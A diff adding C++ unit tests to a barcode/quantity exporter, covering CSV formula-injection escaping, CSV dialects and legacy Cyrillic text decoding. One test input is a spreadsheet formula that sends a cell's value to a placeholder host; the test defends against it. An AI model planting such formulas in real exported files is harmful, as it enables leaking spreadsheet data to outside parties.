@@ -38,6 +38,70 @@ TEST(RecordFormat, CsvQuotesOnlyWhatNeedsIt) {
     EXPECT_EQ(FormatCsv({{"A1", "5"}, {"B,2", "7"}}), "barcode,quantity\r\nA1,5\r\n\"B,2\",7\r\n");
 }
 
+// A cell a spreadsheet would evaluate gets a leading "'"; a whole number by
+// the quantity rule is a number and stays one. (tests/cli/spreadsheet_test.py
+// has Gnumeric read such cells.)
+TEST(RecordFormat, NoCsvCellIsAFormula) {
+    const std::pair<std::string, std::string> cases[] = {
+        {"=2+3", "'=2+3"},
+        {"=HYPERLINK(\"http://e.example/?\"&A4)", "'=HYPERLINK(\"http://e.example/?\"&A4)"},
+        {"+A1", "'+A1"},
+        {"-A1", "'-A1"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+2", "'\r=1+2"},
+        {"  =1+1", "'  =1+1"},  // leading spaces do not hide it
+        {"-5", "-5"},
+        {"-0", "-0"},
+        {"+7", "+7"},
+        {" -12", " -12"},
+        {"-", "'-"},
+        {"--5", "'--5"},
+        {"-99999999999", "'-99999999999"},  // no 32-bit number: text
+        {"4600000000015", "4600000000015"},
+        {"A=B", "A=B"},
+        {"", ""},
+        {"   ", "   "},
+    };
+    for (const auto& [cell, expected] : cases) EXPECT_EQ(SpreadsheetSafe(cell), expected) << cell;
+    EXPECT_EQ(FormatCsv({{"=2+3", "=A4*1000"}, {"-A1", "-5"}, {"B", "-0"}}),
+              "barcode,quantity\r\n'=2+3,'=A4*1000\r\n'-A1,-5\r\nB,0\r\n");
+    // --raw-csv: the cells as they came, the bytes undecoded.
+    EXPECT_EQ(FormatCsv({{"=2+3", "=A4*1000"}, {"\xCC\xEE\xEB", " 5"}}, {}, {.raw = true}),
+              "barcode,quantity\r\n=2+3,=A4*1000\r\n\xCC\xEE\xEB,5\r\n");
+}
+
+TEST(RecordFormat, CsvDialects) {
+    const std::vector<Record> records = {{"A;1", "5"}, {"B,2", "-7"}, {"C\t3", "x"}};
+    EXPECT_EQ(FormatCsv(records, {}, ExcelCsvDialect()),
+              "\xEF\xBB\xBF"
+              "barcode;quantity\r\n\"A;1\";5\r\nB,2;-7\r\nC\t3;x\r\n");
+    EXPECT_EQ(FormatCsv(records, {}, {.delimiter = '\t'}),
+              "barcode\tquantity\r\nA;1\t5\r\nB,2\t-7\r\n\"C\t3\"\tx\r\n");
+}
+
+// CSV is UTF-8 text: cp1251 (the default for bytes that are not UTF-8, or
+// named) decoded, a byte that is no character kept visible as \xNN.
+TEST(TextEncoding, DecodedOrVisible) {
+    const struct {
+        std::string bytes;
+        TextEncoding encoding;
+        std::string text;
+    } cases[] = {
+        {"\xCC\xEE\xEB\xEE\xEA\xEE", TextEncoding::kAuto, "Молоко"},
+        {"Молоко", TextEncoding::kAuto, "Молоко"},  // valid UTF-8 stays UTF-8
+        {"A\x98" "B", TextEncoding::kAuto, "A\\x98B"},
+        {"A\x98" "B", TextEncoding::kCp1251, "A\\x98B"},
+        {"\xCC\xEE\xEB", TextEncoding::kCp1251, "Мол"},
+        {"\x8C\xAE\xAB", TextEncoding::kCp866, "Мол"},
+        {"\xE4", TextEncoding::kLatin1, "ä"},
+        {"ok\xFF\xD0\x9C", TextEncoding::kUtf8, "ok\\xFFМ"},
+    };
+    for (const auto& c : cases) EXPECT_EQ(DecodeText(c.bytes, c.encoding), c.text) << c.bytes;
+    EXPECT_EQ(FormatCsv({{"\xCC\xEE\xEB", "5"}}), "barcode,quantity\r\nМол,5\r\n");
+    EXPECT_EQ(ParseEncoding("auto"), TextEncoding::kAuto);
+}
+
 TEST(RecordFormat, JsonStaysValidForAnyBytes) {
     EXPECT_EQ(JsonString("A\"\\\n\x01"), "\"A\\\"\\\\\\n\\u0001\"");
     EXPECT_EQ(JsonString("\xD0\x9C"), "\"\xD0\x9C\"");  // valid UTF-8 passes through
@@ -45,12 +109,15 @@ TEST(RecordFormat, JsonStaysValidForAnyBytes) {
     EXPECT_EQ(JsonString("\xF4\x90\x80\x80"), "\"\\u00f4\\u0090\\u0080\\u0080\"");
     EXPECT_EQ(FormatJson({}), "[]\n");
     // A barcode that is not UTF-8 also carries its exact bytes.
+    // ... and its text as the default encoding reads it (cp1251 for bytes that
+    // are not UTF-8).
     EXPECT_EQ(FormatJson({{"A=1", "5"}, {"\xFF", "7"}}, {.rawQuantity = true}),
               "[\n  {\"barcode\": \"A=1\", \"quantity\": \"5\"},\n"
-              "  {\"barcode\": \"\\u00ff\", \"barcode_hex\": \"ff\", \"quantity\": \"7\"}\n]\n");
+              "  {\"barcode\": \"\\u00ff\", \"barcode_hex\": \"ff\", \"barcode_text\": \"я\", "
+              "\"quantity\": \"7\"}\n]\n");
     EXPECT_EQ(FormatJson({{"\xF4\x90\x80\x80", "1"}}, {.rawQuantity = true}),
               "[\n  {\"barcode\": \"\\u00f4\\u0090\\u0080\\u0080\", \"barcode_hex\": \"f4908080\", "
-              "\"quantity\": \"1\"}\n]\n");
+              "\"barcode_text\": \"фђЂЂ\", \"quantity\": \"1\"}\n]\n");
 }
 
 // The quantity rule is applied where a record is shown, never to the record:
